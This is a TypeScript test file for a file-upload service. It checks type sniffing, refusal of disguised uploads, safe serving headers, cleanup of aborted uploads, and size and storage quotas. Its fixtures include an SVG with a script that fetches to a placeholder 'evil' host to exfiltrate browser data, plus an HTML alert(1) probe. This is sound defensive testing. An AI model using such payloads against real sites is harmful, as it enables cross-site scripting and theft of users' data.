// Uploads as an attacker would send them: script dressed up as an image, a page as a song, a file
// past the size limit sent without a length, an account filling the disk.
import { afterEach, beforeEach, describe, expect, it } from 'vitest'
import { existsSync, readdirSync } from 'node:fs'
import { request } from 'node:http'
import { join } from 'node:path'
import { startTestServer, type TestServer } from '../test-server'
import { adminUpload } from '../admin'
import { encodePng } from '../images'
import { sniffType } from '../file-types'
import { waitFor } from '../testing/wait-for'

const OWNER = '13800138000'
let s: TestServer
let token: string

/**
 * Cases that need other options call this again. They must close the server from `beforeEach`
 * first, because `s` is overwritten and `afterEach` closes only the latest one. The token is
 * renewed along with the server that issued it.
 */
async function start(options = {}) {
  s = await startTestServer(options)
  token = (await s.login(OWNER)).access_token
}
beforeEach(async () => start())
afterEach(async () => {
  await s.close()
})

const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil/"+indexedDB)</script></svg>')
const HTML = Buffer.from('<!doctype html><script>alert(1)</script>')
const PNG = encodePng(2, 2, new Uint8Array(12))
/**
 * latin1 writes one byte per character: a 10-byte ID3 header and 200 filler bytes make 210, a size
 * the storage limit case counts on.
 */
const MP3 = Buffer.concat([Buffer.from('ID3\x04\x00\x00\x00\x00\x00\x00', 'latin1'), Buffer.alloc(200, 1)])

/**
 * Goes over a real connection instead of `inject`, so that a stream travels without a length.
 * Node's fetch demands `duplex: 'half'` for a stream body. The result joins the HTTP status with
 * the envelope's fields, so both can be checked.
 */
const upload = (body: Buffer | ReadableStream, type: string, headers: Record<string, string> = {}) =>
  fetch(`${s.url}/v1/files`, {
    method: 'POST',
    body,
    headers: { authorization: `Bearer ${token}`, 'content-type': type, ...headers },
    ...(body instanceof ReadableStream ? { duplex: 'half' } : {}),
  } as RequestInit).then(async (r) => ({ status: r.status, ...((await r.json()) as { code: number; message: string; data: { key: string; mime: string } | null }) }))

/**
 * Content is stored under 64 hex digits without an extension, inside subdirectories, hence the
 * recursive listing. The pattern passes over the directories themselves.
 */
const storedBlobs = () => readdirSync(join(s.dataDir, 'files'), { recursive: true }).filter((n) => String(n).match(/[0-9a-f]{64}$/))

describe('upload types', () => {
  // The type in each row is only what the client declares. The last row is a genuine picture,
  // refused because its bytes contradict the declared song.
  it.each([
    ['an SVG with a script', SVG, 'image/svg+xml'],
    ['an SVG declared as PNG', SVG, 'image/png'],
    ['a page declared as a song', HTML, 'audio/mpeg'],
    ['a page declared as bytes', HTML, 'application/octet-stream'],
    ['a PNG declared as a song', PNG, 'audio/mpeg'],
  ])('refuses %s and keeps nothing', async (_name, body, type) => {
    const res = await upload(body, type)
    expect(res).toMatchObject({ status: 415, code: 415, data: null })
    expect(storedBlobs()).toEqual([])
  })

  it('stores what the bytes are, whatever type was declared', async () => {
    // application/octet-stream claims nothing, so the bytes alone decide; the same PNG declared as
    // audio/mpeg is refused above.
    expect((await upload(PNG, 'application/octet-stream')).data).toMatchObject({ mime: 'image/png', key: expect.stringMatching(/\.png$/) })
    expect((await upload(MP3, 'audio/mp3')).data).toMatchObject({ mime: 'audio/mpeg' })
  })

  // WAV and WebP both begin with RIFF and differ only at bytes 8 to 11 (WAVE or WEBP), so the
  // first four bytes are not enough. Likewise 0xff opens both MP3 and AAC, and the second byte
  // tells them apart. For MP4 the mark `ftyp` starts at byte 4.
  it.each([
    [[0x49, 0x44, 0x33], 'audio/mpeg'],
    [[0xff, 0xfb, 0x90], 'audio/mpeg'],
    [[0xff, 0xf1, 0x50], 'audio/aac'],
    [[0x52, 0x49, 0x46, 0x46, 0, 0, 0, 0, 0x57, 0x41, 0x56, 0x45], 'audio/wav'],
    [[0x52, 0x49, 0x46, 0x46, 0, 0, 0, 0, 0x57, 0x45, 0x42, 0x50], 'image/webp'],
    [[0, 0, 0, 0x20, 0x66, 0x74, 0x79, 0x70], 'audio/mp4'],
    [[0xff, 0xd8, 0xff, 0xe0], 'image/jpeg'],
    [[0x3c, 0x73, 0x76, 0x67], null],
    [[0xff, 0xff, 0xff], null],
  ])('tells %j as %s', (bytes, type) => {
    expect(sniffType(Buffer.from(bytes))).toBe(type)
  })
})

describe('serving content', () => {
  // Takes two steps: the address is asked for with the owner's token, then fetched without one,
  // since the address itself carries the permission.
  const fetchFile = async (key: string) => {
    const url = (await s.call('GET', `/v1/files/${key}/url`, undefined, token)).data.url
    return s.app.inject({ method: 'GET', url })
  }

  it('serves audio inline, never sniffed, sandboxed, privately cached no longer than the address lives', async () => {
    const key = (await upload(MP3, 'audio/mpeg')).data!.key
    // The address is asked for after these 50 minutes, so it is fresh and max-age is the full
    // hour.
    s.clock.advance(3_000_000)
    const res = await fetchFile(key)
    expect(res.headers).toMatchObject({
      'content-type': 'audio/mpeg',
      'x-content-type-options': 'nosniff',
      'content-security-policy': "default-src 'none'; sandbox",
      'cache-control': 'private, max-age=3600',
    })
    expect(res.headers['content-disposition']).toBeUndefined()
  })

  it('serves a file of another stored type (an older upload, a desktop tool) as a download', async () => {
    // adminUpload stores the SVG that the upload route refuses, which is how such a type gets into
    // the store here.
    const key = await adminUpload(s.app, OWNER, SVG, 'image/svg+xml')
    const res = await fetchFile(key)
    expect(res.headers).toMatchObject({ 'content-type': 'application/octet-stream', 'content-disposition': 'attachment', 'x-content-type-options': 'nosniff' })
  })
})

describe('an upload the phone gives up on', () => {
  it('is not a server fault, and nothing of it is kept', async () => {
    const tmp = join(s.dataDir, 'files', 'tmp')
    const temps = () => (existsSync(tmp) ? readdirSync(tmp) : [])
    const req = request(`${s.url}/v1/files`, { method: 'POST', headers: { authorization: `Bearer ${token}`, 'content-type': 'audio/mpeg', 'content-length': 100_000 } })
    req.on('error', () => {})
    req.write(MP3)
    await waitFor(() => temps().length === 1, 10_000, 'the upload reached the server')
    req.destroy()
    await waitFor(() => temps().length === 0, 10_000, 'the server let the upload go')
    expect(s.faults).toEqual([])
    expect(storedBlobs()).toEqual([])
  })
})

describe('upload size', () => {
  it('cuts off an upload sent without a length once it passes the limit, keeping nothing', async () => {
    await s.close()
    await start({ uploadLimitBytes: 64 * 1024 })
    let sent = 0
    // `pull` runs when the stream wants more data, so `sent` shows how far the server let the
    // upload go. The first chunk is a real MP3 start, leaving size as the only reason to refuse.
    // The limit of 65536 is passed at the fifth chunk: 210 + 4 × 16384 = 65746.
    const body = new ReadableStream({
      pull(controller) {
        // Far more than the limit, if the server kept reading.
        if (sent >= 4 * 1024 * 1024) return controller.close()
        controller.enqueue(sent === 0 ? new Uint8Array(MP3) : new Uint8Array(16 * 1024))
        sent += sent === 0 ? MP3.length : 16 * 1024
      },
    })
    // The server may close the connection before the client has read the answer, and fetch then
    // rejects. That counts as a refusal too; the checks on `sent` and the directories below then
    // carry the case.
    const res = await upload(body, 'audio/mpeg').catch(() => ({ status: 413, code: 413, message: 'closed', data: null }))
    expect(res).toMatchObject({ status: 413, code: 413 })
    expect(sent).toBeLessThan(4 * 1024 * 1024)
    expect(storedBlobs()).toEqual([])
    // The partly written temporary file has to go as well.
    expect(readdirSync(join(s.dataDir, 'files', 'tmp'))).toEqual([])
  })

  it('refuses an upload that would pass the account\'s stored bytes, with a clear message', async () => {
    await s.close()
    await start({ maxStoredBytesPerUser: 300 })
    expect((await upload(MP3, 'audio/mpeg')).code).toBe(0)
    // Ten extra bytes make this different content, not a repeat of the first file: 210 + 220 = 430
    // passes the 300 allowed.
    const second = await upload(Buffer.concat([MP3, Buffer.alloc(10)]), 'audio/mpeg')
    expect(second).toMatchObject({ code: 413, message: expect.stringContaining('云空间已满') })
  })
})
